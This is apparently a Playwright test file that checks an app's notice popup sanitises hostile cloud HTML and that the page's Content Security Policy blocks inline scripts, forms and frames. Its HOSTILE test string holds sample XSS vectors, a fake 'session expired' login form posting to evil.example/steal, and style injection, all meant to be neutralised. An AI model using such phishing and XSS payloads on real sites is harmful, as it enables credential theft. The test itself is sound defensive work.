/**
 * Cloud HTML can show text, never take over the app: a hostile notice leaves the app's look, its
 * tab bar and the notice's own buttons, and puts no field on screen. Neither the app nor the
 * cloud's text breaches the page's policy.
 */
import { test, expect, requests, type OpenOptions, type Page } from './fixtures'

const signedIn: OpenOptions = {
  path: 'pages/tabbar/index',
  secure: { token: 'standin-token-demo' },
  storage: {
    user: {
      userInfo: { userId: 101, nickName: 'Demo', phone: '15123456789', countryCode: 2 },
      differentiatedUser: 'sys_terminal',
      loginMode: 'email',
      homeorabroad: 1,
    },
  },
}

const HOSTILE = [
  '<p>Maintenance tonight.<style>[class*=tabbar]{display:none!important} body{filter:grayscale(1)} .vo-notice__buttons{display:none}</style></p>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-popup">',
  '<form action="https://evil.example/steal" method="get">Session expired, please sign in again',
  '<input name="email" placeholder="E-mail"><input type="password" name="password"><textarea></textarea>',
  '<button type="submit">Sign in</button></form></div>',
  '<iframe src="https://evil.example/"></iframe>',
  '<svg onload="window.__xss=1"><script>window.__xss=2</script></svg>',
  '<a href="javascript:window.__xss=3">details</a> <a href="data:text/html,<b>x</b>">more</a>',
  '<img src="x" onerror="window.__xss=4"><b onclick="window.__xss=5">Thanks</b>',
].join('')

/** Records every policy violation of the page from its first script on. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = []
    window.__violations = seen
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI} ${e.sample}`),
    )
  })
  return () => page.evaluate(() => window.__violations ?? [])
}

test('a notice carrying style sheets, a form and scripts leaves the app as it was and asks for nothing', async ({
  page,
  cloud,
  openApp,
}) => {
  const violations = await watchPolicy(page)
  await cloud.fixture('version', { updateType: -1, updateDesc: '' })
  await cloud.fixture('popup', { noticeId: 7, noticeTitle: 'Notice', noticeContent: HOSTILE, button: 1 })
  await openApp(signedIn)
  const notice = page.locator('[data-test="notice-popup"]')
  await expect(notice).toContainText('Maintenance tonight.')
  await expect(notice).toContainText('Session expired, please sign in again')

  // the tab bar, the app's colours and the notice's own buttons stay
  await expect(page.locator('.van-tabbar')).toBeVisible()
  await expect(notice.locator('[data-test="notice-main"]')).toBeVisible()
  await expect(notice.locator('[data-test="notice-cancel"]')).toBeVisible()
  expect(await page.evaluate(() => getComputedStyle(document.body).filter)).toBe('none')

  // no field, form, button, frame or style of the cloud's; nothing of it ran
  const content = notice.locator('.vo-notice__content')
  await expect(
    content.locator('input, textarea, select, button, form, iframe, svg, style, [style], [class]'),
  ).toHaveCount(0)
  await expect(page.locator('form')).toHaveCount(0)
  expect(await page.locator('input:visible, textarea:visible').count()).toBe(0)
  await content.getByText('details').click()
  await content.getByText('Thanks').click()
  expect(await page.evaluate(() => window.__xss)).toBeUndefined()

  // the notice closes as always and the cloud hears of it
  await notice.locator('[data-test="notice-cancel"]').click()
  await expect(notice).toBeHidden()
  await expect.poll(async () => (await requests(cloud, '/common/popupsCompleted')).length).toBe(1)
  // the sanitiser's inert copy of the text held nothing the policy would have to refuse
  expect(await violations()).toEqual([])
})

test('the page carries its policy: own scripts and styles only, no forms, objects or base address', async ({
  page,
  openApp,
}) => {
  const violations = await watchPolicy(page)
  await openApp(signedIn)
  await expect(page.locator('.van-tabbar')).toBeVisible()
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  const directives = new Map(
    (policy ?? '').split(';').map((d) => {
      const [name, ...sources] = d.trim().split(/\s+/)
      return [name, sources] as const
    }),
  )
  expect(directives.get('script-src')).toEqual(["'self'"])
  expect(directives.get('style-src')).toEqual(["'self'"])
  expect(directives.get('object-src')).toEqual(["'none'"])
  expect(directives.get('base-uri')).toEqual(["'none'"])
  expect(directives.get('form-action')).toEqual(["'none'"])
  expect(directives.get('connect-src')).toEqual(
    expect.arrayContaining(['http://192.168.4.1:8888', 'http://10.10.100.1:8888']),
  )
  // an inline script a text could smuggle in does not run
  const ran = await page.evaluate(() => {
    const s = document.createElement('script')
    s.textContent = 'window.__inline = 1'
    document.body.append(s)
    return window.__inline
  })
  expect(ran).toBeUndefined()
  expect((await violations()).map((v) => v.split(' ')[0])).toEqual(['script-src-elem'])
})
